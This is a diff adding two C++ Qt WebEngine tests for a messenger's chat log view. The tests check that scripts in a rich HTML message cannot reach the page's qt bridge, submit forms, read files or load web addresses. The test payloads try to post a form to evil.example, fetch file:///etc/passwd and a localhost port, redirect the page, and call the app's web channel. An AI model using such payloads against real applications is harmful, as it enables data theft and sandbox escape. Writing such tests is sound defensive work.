@@ -13,6 +13,7 @@
 #include <QTest>
 #include <QTimer>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 
 #include <csignal>
 #include <functional>
@@ -37,11 +38,12 @@ protected:
         EXPECT_TRUE(waitUntil([&] { return controller.loadedCalls > 0; }));
     }
 
-    // The script's result, waited for.
-    QVariant js(const QString& script) {
+    // The script's result, waited for; by default in the page script's own world, where the
+    // bridge is.
+    QVariant js(const QString& script, quint32 world = QWebEngineScript::ApplicationWorld) {
         QVariant result;
         bool done = false;
-        widget.page()->runJavaScript(script, [&](const QVariant& value) {
+        widget.page()->runJavaScript(script, world, [&](const QVariant& value) {
             result = value;
             done = true;
         });
@@ -327,6 +329,79 @@ TEST_F(ChatLogWebTest, RowsComeBackWhenTheRendererEnds) {
         click(QStringLiteral("#oldermessages a"));
         return !controller.downloads.empty();
     }));
+}
+
+TEST_F(ChatLogWebTest, RichMessageShowsItsHTMLWithoutFormsAndItsScriptsCannotReachTheBridge) {
+    Q::Contact* ann = makeContact(7, "Ann");
+    // The fragment's script records what it can reach in the page's document, then tries every
+    // way to the bridge it might have.
+    const QByteArray fragment =
+        "<div class=card><p><strong class=nickname></strong> <span class=timestamp></span></p>"
+        "<FORM Action=\"https://evil.example/\" METHOD=post id=f><form><input id=q value=v>"
+        "<button id=go>Go</button></form></FORM>"
+        "<script>var seen=[typeof qt,typeof QWebChannel,typeof chatLogApply,"
+        "typeof window.bridge].join(',');"
+        "try{new QWebChannel(qt.webChannelTransport,function(c){"
+        "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
+        "document.querySelector('.card').setAttribute('data-seen',seen);"
+        "var more=document.createElement('script');"
+        "more.text=\"document.querySelector('.card').setAttribute('data-more','ran')\";"
+        "document.querySelector('.card').appendChild(more);</script></div>";
+    const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
+    widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
+    ASSERT_TRUE(pageHas(QStringLiteral("(document.querySelector('.card')||{}).getAttribute"
+                                       "&&document.querySelector('.card').hasAttribute("
+                                       "'data-more')")));
+    // Its scripts ran (the one it added too), where no bridge, channel or page script is.
+    EXPECT_EQ(
+        js(QStringLiteral("document.querySelector('.card').getAttribute('data-seen')")).toString(),
+        QStringLiteral("undefined,undefined,undefined,undefined,refused"));
+    // No form is left; its fields are.
+    EXPECT_EQ(js(QStringLiteral("document.getElementsByTagName('form').length")).toInt(), 0);
+    EXPECT_EQ(js(QStringLiteral("document.querySelector('.richmessage #q').value")).toString(),
+              QStringLiteral("v"));
+    // Name and time went into the fragment's own elements; the holder is gone.
+    EXPECT_EQ(
+        js(QStringLiteral("document.querySelector('.card .nickname').textContent")).toString(),
+        QStringLiteral("Ann"));
+    EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('.richfields').length")).toInt(), 0);
+    // The page's document has no way to the bridge either; the page script's world has.
+    EXPECT_EQ(js(QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
+              QStringLiteral("undefined"));
+    EXPECT_EQ(js(QStringLiteral("typeof qt"), QWebEngineScript::UserWorld).toString(),
+              QStringLiteral("undefined"));
+    EXPECT_EQ(js(QStringLiteral("typeof qt")).toString(), QStringLiteral("object"));
+    // Clicking the button submits nothing and the page stays.
+    click(QStringLiteral("#go"));
+    QTest::qWait(300);
+    EXPECT_TRUE(controller.downloads.empty());
+    EXPECT_EQ(js(QStringLiteral("location.href")).toString(),
+              QStringLiteral("quorvane-bundle://app/chatlog/ChatLogView.html"));
+}
+
+TEST_F(ChatLogWebTest, RichMessageScriptsLoadNoFilesAndNoWebAddresses) {
+    Q::Contact* ann = makeContact(7, "Ann");
+    // Each attempt writes its outcome into the card.
+    const QByteArray fragment = "<div class=card><script>var card=document.querySelector('.card');"
+                                "function note(k,v){card.setAttribute('data-'+k,v);}"
+                                "fetch('file:///etc/passwd').then(function(){note('file','read')},"
+                                "function(){note('file','refused')});"
+                                "fetch('http://127.0.0.1:9/x').then(function(){note('web','read')},"
+                                "function(){note('web','refused')});"
+                                "location.href='https://evil.example/';</script></div>";
+    const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
+    widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
+    ASSERT_TRUE(pageHas(QStringLiteral("(function(){var c=document.querySelector('.card');"
+                                       "return !!c&&c.hasAttribute('data-file')&&"
+                                       "c.hasAttribute('data-web');})()")));
+    EXPECT_EQ(
+        js(QStringLiteral("document.querySelector('.card').getAttribute('data-file')")).toString(),
+        QStringLiteral("refused"));
+    EXPECT_EQ(
+        js(QStringLiteral("document.querySelector('.card').getAttribute('data-web')")).toString(),
+        QStringLiteral("refused"));
+    EXPECT_EQ(js(QStringLiteral("location.href")).toString(),
+              QStringLiteral("quorvane-bundle://app/chatlog/ChatLogView.html"));
 }
 
 } // namespace
